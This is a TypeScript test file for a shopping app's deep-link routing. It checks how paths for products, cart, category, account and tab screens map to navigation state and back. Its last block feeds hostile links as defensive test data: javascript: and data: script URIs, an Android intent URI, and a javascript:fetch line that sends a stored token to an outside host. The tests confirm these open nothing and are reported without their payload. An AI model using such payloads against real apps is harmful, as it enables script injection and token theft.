import {
  getActionFromState,
  getPathFromState,
  getStateFromPath,
  NavigationContainer,
} from '@react-navigation/native';
import { act, render } from '@testing-library/react-native';
import { BlankScreen } from '@/navigation/testing';
import { getFullUrl, PATHS } from '@/utils/urls';
import { store, updateAuthData } from '@/app/store';
import { errorTracker, linking, webBrowser } from '@/platform';
import { actionFromState, getDeepLinkingInstance, handleDeepLinkingUrl, stateFromPath } from './deepLinks';
import { navigationRef } from './navigationFunctions';
import { StackNavigatorComponent, stackNavigatorGenerator } from './StackNavigatorComponent';
import { rootRoutes, tabOrder } from './routes';

function leafOf(path: string) {
  const config = getDeepLinkingInstance().config;
  let state = getStateFromPath(path, config) as {
    routes: { name: string; params?: object; state?: unknown }[];
  };
  const names: string[][] = [];
  let leaf: { name: string; params?: object } | undefined;
  while (state) {
    names.push(state.routes.map((route) => route.name));
    leaf = state.routes[state.routes.length - 1];
    state = (leaf as { state?: typeof state }).state as typeof state;
  }
  return { names, leaf };
}

describe('the container link patterns', () => {
  it('opens a product above the home screen in the home tab', () => {
    expect(leafOf('producto/123')).toMatchObject({
      names: [['BottomTabs'], ['HomeTab'], ['HomeScreen', 'ProductDetailsScreen']],
      leaf: { name: 'ProductDetailsScreen', params: { productId: '123' } },
    });
  });

  it('opens the cart tab for "carrito"', () => {
    expect(leafOf('carrito').names).toEqual([['BottomTabs'], ['HomeTab', 'CheckoutTab'], ['CheckoutStack']]);
  });

  it('opens a category as the search page in the home web view', () => {
    expect(leafOf('categoria/perros').leaf).toMatchObject({
      name: 'HomeScreen',
      params: { url: `${PATHS.search}&cgid=perros` },
    });
  });

  it.each([
    ['the home page without an address', undefined, '/categoria'],
    ['a category page', `${PATHS.search}&cgid=gatos`, '/categoria/gatos'],
    ['any other shop page', 'https://www.brisaloma.es/ofertas', '/categoria'],
  ])('writes %s back as an address that reads back to it', (_case, url, path) => {
    const config = getDeepLinkingInstance().config;
    const state = {
      routes: [
        {
          name: rootRoutes.bottomTabs.name,
          state: {
            routes: [
              {
                name: rootRoutes.bottomTabs.homeTab,
                state: { routes: [{ name: rootRoutes.homeStack.name, params: url ? { url } : undefined }] },
              },
            ],
          },
        },
      ],
    };
    expect(getPathFromState(state, config)).toBe(path);
    expect(leafOf(path.slice(1)).leaf?.name).toBe(rootRoutes.homeStack.name);
  });

  // A route chain from the root down to a screen, as the navigation holds it.
  const chain = (names: string[], params?: object): { routes: object[] } => {
    const [name, ...rest] = names;
    return {
      routes: [rest.length ? { name, state: chain(rest, params) } : { name, params }],
    };
  };

  it.each([
    ['the cart over the tabs', ['CheckoutStack', 'MyCartScreen'], undefined, '/CheckoutStack/MyCartScreen'],
    ['the cart in its tab', ['BottomTabs', 'CheckoutTab', 'MyCartScreen'], undefined, '/MyCartScreen'],
    [
      'the orders list',
      ['MyOrdersStack', 'MyOrders', 'MyOrdersTabStack', 'Pedidos'],
      undefined,
      '/MyOrdersStack/MyOrders/MyOrdersTabStack/Pedidos',
    ],
    [
      'the orders to buy again',
      ['MyOrdersStack', 'MyOrders', 'MyOrdersTabStack', 'Comprar de nuevo'],
      undefined,
      '/MyOrdersStack/MyOrders/MyOrdersTabStack/Comprar%20de%20nuevo',
    ],
    [
      'the country screen',
      ['BottomTabs', 'MoreOptionsTab', 'ChangeCountryScreen'],
      undefined,
      '/MoreOptionsTab/ChangeCountryScreen',
    ],
    [
      'the services screen',
      ['BottomTabs', 'ServiceTab', 'ServicesScreen'],
      undefined,
      '/ServiceTab/ServicesScreen',
    ],
    [
      'the login screen with its source',
      ['AuthStack', 'LoginScreen'],
      { source: 'MyAccountLogin' },
      '/AuthStack/LoginScreen?source=MyAccountLogin',
    ],
    ['a store', ['StoresStack', 'StoreDetail'], { storeId: '12' }, '/StoresStack/StoreDetail?storeId=12'],
    ['a product search', ['BottomTabs', 'HomeTab', 'ProductSearchScreen'], undefined, '/ProductSearchScreen'],
  ])('writes %s as an address that reads back to it', (_case, names, params, path) => {
    const config = getDeepLinkingInstance().config;
    expect(getPathFromState(chain(names, params) as Parameters<typeof getPathFromState>[0], config)).toBe(
      path,
    );
    const { leaf, names: read } = leafOf(path.slice(1));
    expect(leaf).toMatchObject({ name: names[names.length - 1], ...(params && { params }) });
    // Opened by address, the screen keeps the tabs beneath it for its way back.
    expect(read[0]?.[0]).toBe('BottomTabs');
  });

  describe('an account address', () => {
    const leafName = (path: string) => {
      let state = stateFromPath(path, getDeepLinkingInstance().config) as
        { routes: { name: string; state?: unknown }[] } | undefined;
      let name: string | undefined;
      while (state) {
        const focused = state.routes[(state as { index?: number }).index ?? state.routes.length - 1];
        name = focused?.name;
        state = focused?.state as typeof state;
      }
      return name;
    };

    it.each([
      ['a guest', true, 'LoginScreen'],
      ['a registered shopper', false, 'ProfileHome'],
    ])('opens for %s on %p', (_who, isGuest, screen) => {
      store.dispatch(updateAuthData({ isGuest }));
      expect(leafName('/MyAccountTab/ProfileHome')).toBe(screen);
    });
  });

  describe('a screen of a tab, opened by its address', () => {
    type Tree = { index?: number; routes: { name: string; state?: Tree }[] };
    const config = () => getDeepLinkingInstance().config;
    beforeEach(() => store.dispatch(updateAuthData({ isGuest: false })));

    it.each([
      ['carrito', 'CheckoutTab'],
      ['MyAccountTab/ProfileCustomerAddresses', 'MyAccountTab'],
      ['ServiceTab/ServicesWebview', 'ServiceTab'],
      ['MoreOptionsTab/ChangeCountryScreen', 'MoreOptionsTab'],
      ['producto/BRS-4001', 'HomeTab'],
    ])(
      '%s lists every tab where the tab bar has it, so a tab still loading keeps the address',
      (path, tab) => {
        const state = stateFromPath(path, config()) as Tree;
        const tabs = state.routes[0]?.state as Tree;
        // The toolkit matches a tab not yet drawn to this state by its position in the tab bar.
        expect(tabs.routes.map((route) => route.name)).toEqual(tabOrder);
        expect(tabs.index).toBe(tabOrder.indexOf(tab));
        expect(tabs.routes[tabs.index ?? -1]?.state).toBeDefined();
        expect(getPathFromState(state as Parameters<typeof getPathFromState>[0], config())).toBe(`/${path}`);
        // Followed as a link, it still only switches tabs, keeping what the others show.
        expect(actionFromState(state as Parameters<typeof actionFromState>[0], config())).toEqual(
          getActionFromState(getStateFromPath(path, config())!, config()),
        );
      },
    );
  });

  it('leaves any other path to the handler', () => {
    expect(getStateFromPath('mi-cuenta', getDeepLinkingInstance().config)).toBeUndefined();
  });
});

describe('handleDeepLinkingUrl', () => {
  const bare = (name: string) => ({ name, component: BlankScreen, options: { headerShown: false } });
  const HomeStack = stackNavigatorGenerator(rootRoutes.homeStack.name, [
    bare(rootRoutes.homeStack.name),
    bare(rootRoutes.homeStack.productDetailsScreen),
  ]);

  beforeEach(() => jest.useFakeTimers());
  afterEach(() => jest.useRealTimers());

  it('waits for the navigation to be ready before routing a shop link', async () => {
    handleDeepLinkingUrl(`${getFullUrl('friendly', false)}X123.html`);
    render(
      <NavigationContainer ref={navigationRef}>
        <StackNavigatorComponent
          initialRoute={rootRoutes.bottomTabs.homeTab}
          screens={[{ ...bare(rootRoutes.bottomTabs.homeTab), component: HomeStack }]}
        />
      </NavigationContainer>,
    );
    expect(navigationRef.getCurrentRoute()?.name).toBe(rootRoutes.homeStack.name);
    await act(async () => {
      jest.advanceTimersByTime(300);
    });
    expect(navigationRef.getCurrentRoute()).toMatchObject({
      name: rootRoutes.homeStack.productDetailsScreen,
      params: { productId: 'X123' },
    });
  });
});

describe('a link from outside of no web address', () => {
  it.each([
    ['script', 'javascript:top.__x=1'],
    ['an inline page', 'data:text/html,<script>top.__x=1</script>'],
    ['an Android intent', 'intent://www.brisaloma.es/#Intent;scheme=https;end'],
    ['script inside the app scheme', 'brisaloma://javascript:top.__x=1'],
  ])('%s opens nothing', async (_name, link) => {
    const open = jest.spyOn(webBrowser, 'open');
    const openUrl = jest.spyOn(linking, 'openUrl');
    const navigateSpy = jest.spyOn(navigationRef, 'navigate');
    handleDeepLinkingUrl(link);
    await Promise.resolve();
    expect(open).not.toHaveBeenCalled();
    expect(openUrl).not.toHaveBeenCalled();
    expect(navigateSpy).not.toHaveBeenCalled();
  });

  it('is reported without what it carries', () => {
    const setContext = jest.spyOn(errorTracker, 'setContext');
    handleDeepLinkingUrl('javascript:fetch("https://x/?t="+localStorage.token)');
    expect(setContext.mock.calls.at(-1)?.[1]).toEqual({ door: 'deep link', link: 'javascript:' });
  });
});
